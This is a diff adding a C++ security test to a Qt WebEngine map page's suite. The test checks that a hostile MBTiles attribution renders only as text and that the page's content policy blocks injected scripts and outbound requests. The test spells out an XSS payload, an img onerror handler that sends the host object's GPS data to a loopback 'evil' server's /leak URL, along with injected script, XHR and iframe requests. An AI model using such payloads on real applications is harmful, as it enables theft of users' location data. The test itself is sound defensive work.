@@ -1,5 +1,6 @@
 // The map page's algorithms in the real engine, offscreen, with the host object answering
 // from the test. One page serves every case of this file (a page load costs about 2 s).
+#include <QTemporaryDir>
 #include <QWebEngineView>
 #include <QWidget>
 
@@ -14,12 +15,14 @@
 #include "map/map_scheme.h"
 #include "map/map_tile_source.h"
 #include "map/web_engine_holder.h"
+#include "mbtiles_fixture.h"
 #include "page_driver.h"
 
 namespace quorva {
 namespace {
 
 using test::Eval;
+using test::LoopbackHttpServer;
 using test::Spin;
 using test::WaitFor;
 
@@ -361,6 +364,86 @@ TEST_F(MapPage, ZzLosingTheConnectionTearsTheMapDownAndRegainingItRebuilds) {
     funcs->connect = 1;
     EXPECT_TRUE(WaitFor([&] { return funcs->initCalls == inits + 1; }, 4000));
     EXPECT_EQ(Run("g_isInitConnect && g_map !== null").toBool(), true);
+}
+
+// A map file whose attribution is a script and a request: it shows as text, nothing of it
+// runs and nothing leaves; the page's policy also stops what a script of the page could still
+// put in (inline handlers and scripts, pictures and requests to other places), while the
+// host object, the map library, its pictures and the file's tiles still work.
+TEST(MapPageSecurity, AHostileAttributionIsTextAndNothingLeaves) {
+    LoopbackHttpServer evil;
+    ASSERT_TRUE(evil.Start());
+    evil.SetReply(200, "image/png", LoopbackHttpServer::GridTilePng());
+    const QByteArray leak = evil.BaseUrl() + "/leak";
+    QTemporaryDir dir;
+    const std::string file = dir.filePath("evil.mbtiles").toStdString();
+    const std::string attribution =
+        "Evil <b>Maps</b><img src=\"" + leak.toStdString() +
+        "?img\" onerror=\"window.__pwned = 1; new Image().src = '" + leak.toStdString() +
+        "?' + JSON.stringify(chrome.webview.hostObjects.sync.sample.JS2C_GetGPSData())\">"
+        "<script>window.__pwned = 2;</script>";
+    ASSERT_EQ(test::MakeMbTilesFile(file, attribution), "");
+    // The four tiles around 0, 0 at zoom 16, where the page starts.
+    const std::string png = LoopbackHttpServer::GridTilePng().toStdString();
+    for (int x : {32767, 32768})
+        for (int y : {32767, 32768})
+            ASSERT_EQ(test::PutTile(file, 16, x, (1 << 16) - 1 - y, png), "");
+    MapTileSettings settings;
+    settings.mbtilesPath = file;
+    CMapTileSource tiles(settings);
+    FakeFuncs funcs;
+    funcs.group = Track(0.0, 0.0, 3);
+    CMapDlg window(&funcs, &tiles);
+    window.resize(452, 348);
+    funcs.holder = &window.Holder();
+    ASSERT_TRUE(window.Start());
+    window.show();
+    ASSERT_TRUE(WaitFor([&] { return funcs.initCalls == 1; })) << "the map never loaded";
+    QWebEnginePage* page = window.Holder().Page();
+    auto run = [&](const QString& script) { return Eval(page, script); };
+
+    EXPECT_TRUE(WaitFor([&] {
+        return run("document.querySelectorAll('.leaflet-tile-loaded').length").toInt() > 0;
+    })) << "the map file's tiles do not load under the page's policy";
+    const QString shown =
+        run("document.querySelector('.leaflet-control-attribution').textContent").toString();
+    EXPECT_NE(shown.indexOf("Evil Maps"), -1) << shown.toStdString();
+    EXPECT_EQ(run("document.querySelectorAll('.leaflet-control-attribution img,"
+                  " .leaflet-control-attribution script, .leaflet-control-attribution b')"
+                  ".length")
+                  .toInt(),
+              0);
+
+    // What a script of the page could still put in: none of it runs or loads.
+    run("document.body.insertAdjacentHTML('beforeend', '<img src=\"data:,\"'"
+        " + ' onerror=\"window.__inline = 1\" onload=\"window.__inline = 1\">');"
+        "var s = document.createElement('script'); s.textContent = 'window.__inline = 2';"
+        "document.body.appendChild(s);"
+        "new Image().src = '" +
+        QString::fromUtf8(leak) +
+        "?picture';"
+        "try { var x = new XMLHttpRequest(); x.open('GET', '" +
+        QString::fromUtf8(leak) +
+        "?xhr'); x.send(); } catch (e) {}"
+        "var f = document.createElement('iframe'); f.src = '" +
+        QString::fromUtf8(leak) + "?frame'; document.body.appendChild(f);");
+    test::Spin(1500);
+    EXPECT_EQ(run("typeof window.__pwned").toString().toStdString(), "undefined");
+    EXPECT_EQ(run("typeof window.__inline").toString().toStdString(), "undefined");
+    EXPECT_EQ(evil.Requests(), 0) << evil.RequestLines().join(' ').toStdString();
+
+    // The page still works: host calls, the library's own pictures, inline data pictures.
+    EXPECT_EQ(
+        run("chrome.webview.hostObjects.sync.sample.JS2C_GetRelJpgNum()").toString().toStdString(),
+        "-1");
+    run("cplist.AddCrashPos(9, 0, 0, 0, 0, 0, 1, 0.0001, 0.0001, 1, 0, 0);"
+        "cplist.AddCrashPos(5, 0, 0, 0, 0, 0, 2, 0.0002, 0.0002, 1, 0, 0)");
+    EXPECT_TRUE(WaitFor([&] {
+        return run("cplist.markers.length === 2 &&"
+                   " cplist.markers[0].marker.getElement().naturalWidth === 25 &&"
+                   " cplist.markers[1].marker.getElement().naturalWidth === 32")
+            .toBool();
+    }));
 }
 
 }  // namespace
